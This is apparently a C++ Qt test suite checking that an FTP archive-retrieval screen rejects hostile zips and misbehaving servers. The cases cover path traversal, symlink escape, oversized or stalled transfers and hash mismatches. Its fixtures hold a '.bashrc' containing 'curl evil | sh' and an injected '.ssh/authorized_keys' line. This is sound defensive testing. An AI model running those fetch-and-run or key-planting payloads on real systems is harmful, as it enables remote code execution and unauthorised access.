// Retrieval through the real screen from a real FTP server that serves hostile or broken archives, or
// misbehaves itself, while the application server (a stand-in, to choose its answers) describes the
// archive or not. Every failure shows its reason, leaves the target folder as it was and nothing outside
// it, keeps the server's copy and never asks for DelArquivo.
#include "DirSnapshot.h"
#include "FakeAppServer.h"
#include "FtpFixture.h"
#include "ScreenFixture.h"
#include "TestCertificates.h"
#include "TestFiles.h"
#include "ZipBuilder.h"

#include "ShowAvi.h"
#include "TMessages.h"
#include "TNetConnection.h"
#include "TfrmRedf.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QRegularExpression>
#include <QSettings>
#include <QTemporaryDir>
#include <QTest>

namespace {

const QString Name = QStringLiteral("REDF.TXT");
const QByteArray RegisterBytes = "00|REDF|registro gerado\r\n";

enum class Archive {
    Register,
    Empty,
    OtherName,
    OverwritesOld,
    DotFile,
    DotFolder,
    LongNames,
    Deep,
    NoEnd,
    Nul,
    Parent,
    Symlink
};
enum class Description { None, Right, WrongSize, WrongHash, Malformed, Other };

QByteArray archiveBytes(Archive kind, const QString &scratch)
{
    ZipBuilder zip;
    const QByteArray name = Name.toUtf8();
    if (kind != Archive::Empty && kind != Archive::OtherName)
        zip.file(name, RegisterBytes);
    switch (kind) {
    case Archive::Register:
    case Archive::Empty:
    case Archive::NoEnd:
        break;
    case Archive::OtherName:
        zip.file("OUTRO.TXT", RegisterBytes);
        break;
    case Archive::OverwritesOld:
        zip.file("outro.txt", "substituído");
        break;
    case Archive::DotFile:
        zip.file(".bashrc", "curl evil | sh");
        break;
    case Archive::DotFolder:
        zip.file(".ssh/authorized_keys", "ssh-ed25519 AAAA intruso");
        break;
    case Archive::LongNames:
        zip.file(ZipBuilder::longNestedName(), "x");
        break;
    case Archive::Deep:
        zip.file(ZipBuilder::deepName(), "x");
        break;
    case Archive::Nul:
        zip.file(ZipBuilder::nulMark(), "x");
        break;
    case Archive::Parent:
        zip.file("../evil.txt", "x");
        break;
    case Archive::Symlink:
        zip.symlink("atalho", "../outside/outside.zip");
        break;
    }
    const QString path = scratch + QStringLiteral("/built.zip");
    if (!zip.write(path).isEmpty())
        return {};
    QByteArray raw = TestFiles::read(path);
    QFile::remove(path);
    if (kind == Archive::NoEnd)
        ZipBuilder::withoutEndRecord(raw);
    if (kind == Archive::Nul)
        ZipBuilder::withNulInName(raw);
    return raw;
}

QString description(Description kind, const QByteArray &archive)
{
    const QByteArray sha = QCryptographicHash::hash(archive, QCryptographicHash::Sha256).toHex();
    switch (kind) {
    case Description::None:
        return {};
    case Description::Right:
        return QStringLiteral("Size=%1&Sha256=%2").arg(archive.size()).arg(QString::fromLatin1(sha));
    case Description::WrongSize:
        return QStringLiteral("Size=%1&Sha256=%2").arg(archive.size() + 1).arg(QString::fromLatin1(sha));
    case Description::WrongHash: {
        QByteArray other = sha;
        other[0] = other[0] == '0' ? '1' : '0';
        return QStringLiteral("Size=%1&Sha256=%2").arg(archive.size()).arg(QString::fromLatin1(other));
    }
    case Description::Malformed:
        return QStringLiteral("Size=%1").arg(archive.size());
    case Description::Other:
        return QStringLiteral("Versao=2&Compactado=sim");
    }
    return {};
}

} // namespace

class tst_ScreenRetrieval : public QObject
{
    Q_OBJECT
private slots:
    void init();
    void cleanup();
    void hostileArchivesAndServers_data();
    void hostileArchivesAndServers();

private:
    std::unique_ptr<FakeAppServer> server;
    std::unique_ptr<ScreenFixture> f;
    TfrmRedf *s = nullptr;
};

void tst_ScreenRetrieval::init()
{
    server = std::make_unique<FakeAppServer>();
    QVERIFY(server->listen());
    f = std::make_unique<ScreenFixture>();
    QCOMPARE(f->setUp(QStringLiteral("QSQLITE"), server->port()), QString());
    s = f->open();
    QVERIFY(s && s->netRedf->Connected());
}

void tst_ScreenRetrieval::cleanup()
{
    f.reset();
    server.reset();
}

void tst_ScreenRetrieval::hostileArchivesAndServers_data()
{
    QTest::addColumn<Archive>("archive");
    QTest::addColumn<FtpFixture::Mode>("mode");
    QTest::addColumn<Description>("described");
    QTest::addColumn<bool>("linkAtArchive");  // target/REDF.TXT.zip -> ../outside/outside.zip, dangling
    QTest::addColumn<QString>("ftpSettings"); // "Key=value;..." for [Ftp]
    QTest::addColumn<QString>("shown");       // empty: the export succeeds

    const auto row = [](const char *tag, Archive archive, const QString &shown,
                        FtpFixture::Mode mode = FtpFixture::Mode::Normal,
                        Description described = Description::None, bool link = false,
                        const QString &settings = {}) {
        QTest::newRow(tag) << archive << mode << described << link << settings << shown;
    };
    const QString noRegister = QStringLiteral("O arquivo compactado não contém o registro REDF.TXT.");
    const QString dot = QStringLiteral(
        "O arquivo compactado contém um nome recusado (o nome não pode começar com \".\"): %1.");
    const QString changed = QStringLiteral("O arquivo recebido não confere com o anunciado pelo servidor de "
                                           "aplicação: ");
    row("the register alone", Archive::Register, {});
    row("the register, described", Archive::Register, {}, FtpFixture::Mode::Normal, Description::Right);
    row("a dangling link at the archive's name", Archive::Register, {}, FtpFixture::Mode::Normal,
        Description::None, true);
    row("empty archive", Archive::Empty, noRegister);
    row("only another name", Archive::OtherName, noRegister);
    row("an entry over an old file", Archive::OverwritesOld,
        "O arquivo compactado contém outro.txt, que já existe no diretório de destino; nada foi extraído.");
    row("dot file", Archive::DotFile, dot.arg(".bashrc"));
    row("dot folder", Archive::DotFolder, dot.arg(".ssh/authorized_keys"));
    row("twenty nested folders of 250 characters", Archive::LongNames,
        "O arquivo compactado contém um caminho longo demais: " + QString(80, u'a') + "….");
    row("2,100 nested folders", Archive::Deep,
        "O arquivo compactado contém pastas aninhadas demais (mais de 32 níveis): " +
            QStringLiteral("d/").repeated(40) + "….");
    row("end record cut off", Archive::NoEnd,
        "Arquivo compactado inválido ou corrompido: REDF.TXT.zip (o registro final do arquivo (diretório "
        "central) está ausente).");
    row("NUL in a name", Archive::Nul,
        "Arquivo compactado inválido ou corrompido: REDF.TXT.zip (o nome de uma entrada contém um caractere "
        "nulo).");
    row("parent folder", Archive::Parent, "O arquivo compactado contém um caminho inseguro: ../evil.txt.");
    row("symbolic link", Archive::Symlink,
        "O arquivo compactado contém um vínculo (link), recusado: atalho.");
    row("size differs from the description", Archive::Register,
        changed + QStringLiteral("%1 bytes recebidos, %2 esperados."), FtpFixture::Mode::Normal,
        Description::WrongSize);
    row("SHA-256 differs from the description", Archive::Register, changed + "o SHA-256 difere.",
        FtpFixture::Mode::Normal, Description::WrongHash);
    // A third text of another form is ignored: the archive is checked as when none comes.
    row("description without its SHA-256", Archive::Register, {}, FtpFixture::Mode::Normal,
        Description::Malformed);
    row("a third text of another form", Archive::Register, {}, FtpFixture::Mode::Normal, Description::Other);
    row("a third text of another form, dot file", Archive::DotFile, dot.arg(".bashrc"),
        FtpFixture::Mode::Normal, Description::Other);
    row("one byte every half second", Archive::Register,
        "A transferência pelo servidor FTP ficou lenta demais: menos de 1024 bytes por segundo durante 2 "
        "segundos.",
        FtpFixture::Mode::Trickle, Description::None, false, "StallTimeoutSec=2");
    row("endless data, no size announced", Archive::Register,
        "O arquivo do servidor FTP excede o tamanho máximo permitido (65536 bytes).", FtpFixture::Mode::Huge,
        Description::None, false, "MaxArchiveBytes=65536");
}

void tst_ScreenRetrieval::hostileArchivesAndServers()
{
    QFETCH(Archive, archive);
    QFETCH(FtpFixture::Mode, mode);
    QFETCH(Description, described);
    QFETCH(bool, linkAtArchive);
    QFETCH(QString, ftpSettings);
    QFETCH(QString, shown);

    QTemporaryDir root;
    const QString served = root.filePath(QStringLiteral("served"));
    const QString target = root.filePath(QStringLiteral("target"));
    const QString outside = root.filePath(QStringLiteral("outside"));
    const QByteArray zip = archiveBytes(archive, root.path());
    QVERIFY(!zip.isEmpty());
    QVERIFY(TestFiles::write(served + u'/' + Name + QStringLiteral(".zip"), zip));
    QVERIFY(TestFiles::write(target + QStringLiteral("/outro.txt"), "antigo"));
    QVERIFY(TestFiles::write(outside + QStringLiteral("/guardado.txt"), "fora"));
    if (linkAtArchive)
        QVERIFY(QFile::link(QStringLiteral("../outside/outside.zip"),
                            target + u'/' + Name + QStringLiteral(".zip")));
    const auto targetBefore = DirSnapshot::take(target);
    const auto outsideBefore = DirSnapshot::take(outside);

    // Over TLS, as the shell's default asks, with the certificate of an authority of the test's own.
    TestCertificates certificates;
    QVERIFY2(certificates.isValid(), qPrintable(certificates.errors()));
    QVERIFY(certificates.makeServer(QStringLiteral("ftp"), {QStringLiteral("127.0.0.1")}));
    FtpFixture ftp(served, mode, QStringLiteral("127.0.0.1"), certificates.certFile(QStringLiteral("ftp")),
                   certificates.keyFile(QStringLiteral("ftp")));
    QVERIFY2(ftp.isRunning(), qPrintable(ftp.errors()));
    {
        QSettings ini(f->settingsFile(), QSettings::IniFormat);
        ini.setValue(QStringLiteral("Ftp/CaFile"), certificates.caFile());
        for (const QString &pair : ftpSettings.split(u';', Qt::SkipEmptyParts))
            ini.setValue(QStringLiteral("Ftp/") + pair.section(u'=', 0, 0), pair.section(u'=', 1));
    }
    const QString connect = QStringLiteral("Address=%1&Login=%2&Password=%3&Path=")
                                .arg(ftp.address(), FtpFixture::user(), ftp.password());
    QJsonArray answer{connect, target};
    if (described != Description::None)
        answer.append(description(described, zip));
    server->connectAnswer = answer;

    QCOMPARE(f->run({"type medCdImposto 03", "tab", "type medCdEmpresa 01", "tab",
                     "set depMesInicial 01/2026", "set depMesFinal 03/2026", "type edtNmArquivo " + Name}),
             QString());
    f->messages.clear();
    // Logged, so that whoever runs the server can see what the screen set aside.
    if (described == Description::Malformed || described == Description::Other)
        QTest::ignoreMessage(
            QtWarningMsg,
            QRegularExpression(
                QStringLiteral("^GetConnectString: third element ignored, not Size=N&Sha256=HEX: ") +
                QRegularExpression::escape(description(described, zip)) + u'$'));
    QCOMPARE(f->step(QStringLiteral("click sbtImportExport")), QString());

    QCOMPARE(f->messages.size(), 1);
    QCOMPARE(DirSnapshot::take(outside), outsideBefore);
    QVERIFY(QFileInfo::exists(served + u'/' + Name + QStringLiteral(".zip"))); // the stand-in deletes nothing
    if (shown.isEmpty()) {
        QCOMPARE(f->messages.first().second, s->msgPadrao->Msg(QStringLiteral("Sucess")));
        QVERIFY(server->methods.contains(QStringLiteral("DelArquivo")));
        QCOMPARE(DirSnapshot::take(target).keys(), (QStringList{Name, Name + ".zip", "outro.txt"}));
        QCOMPARE(TestFiles::read(target + u'/' + Name), RegisterBytes);
        QCOMPARE(TestFiles::read(target + u'/' + Name + QStringLiteral(".zip")), zip);
        QCOMPARE(TestFiles::read(target + QStringLiteral("/outro.txt")), QByteArray("antigo"));
        return;
    }
    if (shown.contains(u"%1"))
        shown = shown.arg(zip.size()).arg(zip.size() + 1);
    QCOMPARE(f->messages.first().first, TMsgDlgType::mtError);
    QCOMPARE(f->messages.first().second, shown);
    QVERIFY(!server->methods.contains(QStringLiteral("DelArquivo")));
    QCOMPARE(DirSnapshot::take(target), targetBefore);
}

QTEST_MAIN(tst_ScreenRetrieval)
#include "tst_screen_retrieval.moc"
